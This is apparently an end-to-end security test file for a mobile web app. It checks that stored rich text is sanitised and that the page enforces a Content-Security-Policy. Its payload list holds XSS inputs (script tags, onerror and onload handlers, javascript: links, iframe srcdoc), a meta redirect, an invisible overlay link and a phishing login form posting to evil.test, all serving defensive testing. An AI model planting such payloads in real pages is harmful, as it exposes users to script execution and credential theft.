// Hostile rich text in the database, opened in the real app: nothing runs, nothing escapes its box, no form or
// style survives, no request leaves for another host, and the app's page runs under its Content-Security-Policy.
import { mkdirSync } from 'node:fs'
import { join } from 'node:path'
import Database from 'better-sqlite3'
import { beforeAll, describe, expect, it } from 'vitest'
import { backendAndPhone, signIn } from './fixture'

const SHOTS = process.env.QUENVI_SHOTS_DIR ?? 'e2e/artifacts'
const MARK = '正文标记'

let titleId = 0
/** Requests of the app's page to any host but the backend (each is refused). */
const outside: string[] = []

/** Each payload shows MARK somewhere, so the test knows the rich text has rendered. */
const PAYLOADS: [kind: string, html: string][] = [
  ['script element', `<p>${MARK}</p><script>window.__pwned = 'script'</script>`],
  ['picture with an error handler', `<p>${MARK}</p><img src="x" onerror="window.__pwned = 'onerror'">`],
  ['svg with a load handler', `<p>${MARK}</p><svg onload="window.__pwned = 'svg'"><circle r="10"/></svg>`],
  ['javascript link', `<p><a class="probe" href="javascript:window.__pwned='link'">${MARK}</a></p>`],
  ['frame with its own document', `<p>${MARK}</p><iframe srcdoc="<script>parent.__pwned='frame'</script>"></iframe>`],
  ['meta refresh and base', `<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><p>${MARK}</p>`],
  [
    'invisible full-screen link',
    `<a class="probe" href="https://evil.test/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:99999">${MARK}</a>`,
  ],
  ['style element', `<style>body{display:none!important}.tab-bar{display:none}</style><p>${MARK}</p>`],
  ['app classes', `<div class="van-overlay"></div><div class="van-toast van-popup van-popup--center">${MARK}</div>`],
  [
    'phishing form',
    `<form action="https://evil.test/steal"><p>${MARK}：登录已过期，请重新登录</p><input name="u" placeholder="手机号">` +
      `<input type="password" name="p" placeholder="密码"><button>登录</button></form>`,
  ],
  [
    'tracking pixels',
    `<p>${MARK}</p><img src="https://tracker.test/pixel.gif" width="1" height="1">` +
      `<div style="background:url(https://tracker.test/bg.png)">x</div><img srcset="https://tracker.test/s.png 1x">` +
      `<table background="https://tracker.test/t.png"><tr><td>格</td></tr></table>`,
  ],
  [
    'oversized own picture and wide table',
    `<p>${MARK}</p><img src="/covers/1.svg" width="3000" height="3000">` +
      `<table><tr>${'<td>很长很长的一列内容很长很长的一列内容</td>'.repeat(12)}</tr></table><pre>${'x'.repeat(400)}</pre>`,
  ],
]

function setTaskInfo(html: string): void {
  const db = new Database(join(rig.backend.dataDir, 'quenvi.db'))
  try {
    db.prepare('UPDATE contents SET mini_task_info = ? WHERE id = ?').run(html, titleId)
  } finally {
    db.close()
  }
}

const rig = backendAndPhone({
  prepare(db) {
    titleId = (db.prepare('SELECT id FROM contents WHERE cid = 2 ORDER BY id LIMIT 1').get() as { id: number }).id
  },
})

beforeAll(async () => {
  mkdirSync(SHOTS, { recursive: true })
  const origin = new URL(rig.backend.url).origin
  await rig.phone.page.route('**/*', (request) => {
    if (new URL(request.request().url()).origin === origin) return request.continue()
    outside.push(request.request().url())
    return request.abort()
  })
  // Every policy violation is kept, from the first script on. Chromium also reports what it would have blocked in
  // an inert document, which is where the sanitiser parses a payload, so only the app's own run is held to none.
  await rig.phone.context.addInitScript(() => {
    const store = window as unknown as { __violations: string[] }
    store.__violations = []
    document.addEventListener('securitypolicyviolation', (event) => {
      store.__violations.push(`${event.violatedDirective} ${event.blockedURI}`)
    })
  })
  await rig.phone.page.reload()
})

// The icon font of the control library names an outside copy of itself after its inlined one; the policy stops
// that request (the inlined font is used, see the first test).
const ICON_FONT_FALLBACK = /^font-src \S*\/\/at\.alicdn\.com\//

const violations = async () =>
  (await rig.phone.page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? [])).filter(
    (violation) => !ICON_FONT_FALLBACK.test(violation),
  )

describe('security of the app page', () => {
  it('is served with its policy and runs under it: signing in and the home tab break no rule', async () => {
    const answer = await fetch(rig.backend.url)
    const policy = answer.headers.get('content-security-policy') ?? ''
    expect(policy).toMatch(/(^|; )script-src 'self'(;|$)/)
    expect(policy).toMatch(/(^|; )frame-ancestors 'none'(;|$)/)
    expect(policy).not.toContain('unsafe-inline')
    expect(answer.headers.get('x-content-type-options')).toBe('nosniff')
    expect((await fetch(new URL('.vite/manifest.json', rig.backend.url))).status).toBe(404)

    const { page } = rig.phone
    await signIn(page)
    await page.locator('.home__banner-img').first().waitFor()
    // The splash's inline style is allowed by its hash, so the splash went away as usual.
    expect(await violations()).toEqual([])
    const iconFont = await page.evaluate(async () => {
      await document.fonts.ready
      return [...document.fonts].filter((font) => font.family.includes('vant-icon')).map((font) => font.status)
    })
    expect(iconFont).toEqual(['loaded'])
    expect(rig.phone.errors).toEqual([])
  })

  it.each(PAYLOADS)('rich text with a %s stays harmless', async (kind, html) => {
    const { page } = rig.phone
    setTaskInfo(html)
    outside.length = 0
    await page.goto('about:blank')
    await page.goto(`${rig.backend.url}#/pages/product/video_info?id=${titleId}`)
    const card = page.locator('section.page-host[data-route="pages/product/video_info"] .detail__card', { hasText: '小程推广计划' })
    const box = card.locator('.rich-text')
    await box.getByText(MARK).first().waitFor({ timeout: 10000 })
    await page.waitForTimeout(300)
    await page.screenshot({ path: join(SHOTS, `security-${PAYLOADS.findIndex(([k]) => k === kind) + 1}.png`) })

    const probe = box.locator('a.probe, a').first()
    if (kind === 'javascript link') await probe.click()
    await page.waitForTimeout(200)

    const report = await box.evaluate((element) => {
      const rect = element.getBoundingClientRect()
      const card = element.parentElement?.getBoundingClientRect() ?? rect
      // Points all over the screen outside the box: none may land on something inside it.
      const escaped: string[] = []
      for (let x = 2; x < innerWidth; x += 24) {
        for (let y = 2; y < innerHeight; y += 24) {
          const inside = x >= rect.left && x <= rect.right && y >= rect.top && y <= rect.bottom
          const hit = inside ? null : document.elementFromPoint(x, y)
          if (hit && element.contains(hit)) escaped.push(`${hit.localName}@${x},${y}`)
        }
      }
      return {
        pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
        forbidden: [...element.querySelectorAll('form, input, button, textarea, select, style, script, iframe, object, embed, svg, meta, base, link, [style], [class]:not([class^="rt-"])')].map((e) => e.localName),
        strayStyles: document.querySelectorAll('body style').length,
        escaped: escaped.slice(0, 5),
        wider: rect.width > card.width + 1,
        bodyShown: getComputedStyle(document.body).display !== 'none',
        address: location.href,
      }
    })
    expect(report).toEqual({
      pwned: null,
      forbidden: [],
      strayStyles: 0,
      escaped: [],
      wider: false,
      bodyShown: true,
      address: `${rig.backend.url}#/pages/product/video_info?id=${titleId}`,
    })
    expect(outside).toEqual([])
    expect(rig.phone.errors).toEqual([])
  })

  it('opens an outside link of rich text in a new window and keeps the app where it was', async () => {
    const { page, context } = rig.phone
    setTaskInfo(`<p><a href="https://outside.test/page">${MARK}</a></p>`)
    await page.goto('about:blank')
    await page.goto(`${rig.backend.url}#/pages/product/video_info?id=${titleId}`)
    const link = page.locator('.rich-text a', { hasText: MARK })
    await link.waitFor({ timeout: 10000 })
    await context.route('https://outside.test/**', (request) => request.fulfill({ body: 'outside' }))
    const [popup] = await Promise.all([context.waitForEvent('page'), link.click()])
    await expect.poll(() => popup.url()).toBe('https://outside.test/page')
    expect(page.url()).toBe(`${rig.backend.url}#/pages/product/video_info?id=${titleId}`)
    await popup.close()
  })
})
